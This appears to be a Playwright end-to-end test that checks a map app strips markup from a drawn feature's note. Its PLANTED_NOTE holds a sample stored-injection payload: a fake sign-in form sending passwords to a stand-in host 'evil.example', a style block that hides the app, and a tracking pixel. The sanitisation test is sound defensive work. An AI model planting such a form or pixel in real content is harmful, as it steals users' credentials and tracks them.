import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import type { Browser } from 'playwright-core';
import { launchBrowser, newAppPage, openMap } from './browser';

const baseUrl = inject('baseUrl');

// A note as another user could plant it in a shared project: a fake sign-in form posting
// elsewhere, a style block that covers the screen and an image that reports who opened it.
const PLANTED_NOTE = [
  '界樁位置<b>東北角</b>',
  '<style>ion-app{display:none}</style>',
  '<form action="https://evil.example/steal" method="post"><label>請重新登入</label><input type="password" name="pw"><button>登入</button></form>',
  '<img src="https://tracker.example/pixel.png?who=viewer">',
  '<a href="https://example.com/map">地圖</a>',
].join('');

describe('markup in a drawn feature’s note', () => {
  let browser: Browser;

  beforeAll(async () => {
    browser = await launchBrowser();
  });

  afterAll(async () => {
    await browser?.close();
  });

  it('shows only the note’s text and link: no form, no style, and no request to the image’s host', async () => {
    const app = await newAppPage(browser, baseUrl);
    const { page } = app;
    const outside: string[] = [];
    page.on('request', (r) => {
      if (/evil\.example|tracker\.example/.test(r.url())) outside.push(r.url());
    });
    await openMap(app, baseUrl);
    // The panels come once the first screen has started; a search result reaches them from then on.
    await page.locator('app-marker-detail').waitFor({ state: 'attached' });
    await page.evaluate((info) => {
      const w = window as any;
      const { bridge, data } = w.cadmap;
      const [f] = data.convertMarkersToFeatures([
        {
          geometry: { type: 'Point', coordinates: [13527000, 2880000] },
          properties: { name: '界樁', info, reference: 'drawing' },
        },
      ]);
      bridge.getDrawingLayer().getSource().addFeature(f);
      bridge.addressSearchSource.next(f);
    }, PLANTED_NOTE);
    const note = page.locator('app-marker-detail .note-row .row-value');
    await expect.poll(() => note.textContent(), { timeout: 10000 }).toBe('界樁位置東北角地圖');
    expect(await note.locator('form, input, button, label, style, img, [style]').count()).toBe(0);
    const link = note.locator('a');
    expect(await link.getAttribute('href')).toBe('https://example.com/map');
    expect(await link.getAttribute('target')).toBe('_blank');
    expect(await page.locator('ion-app').isVisible()).toBe(true);
    await page.screenshot({ path: 'test-results/note-markup.png' });
    expect(outside).toEqual([]);
    await app.context.close();
  });
});
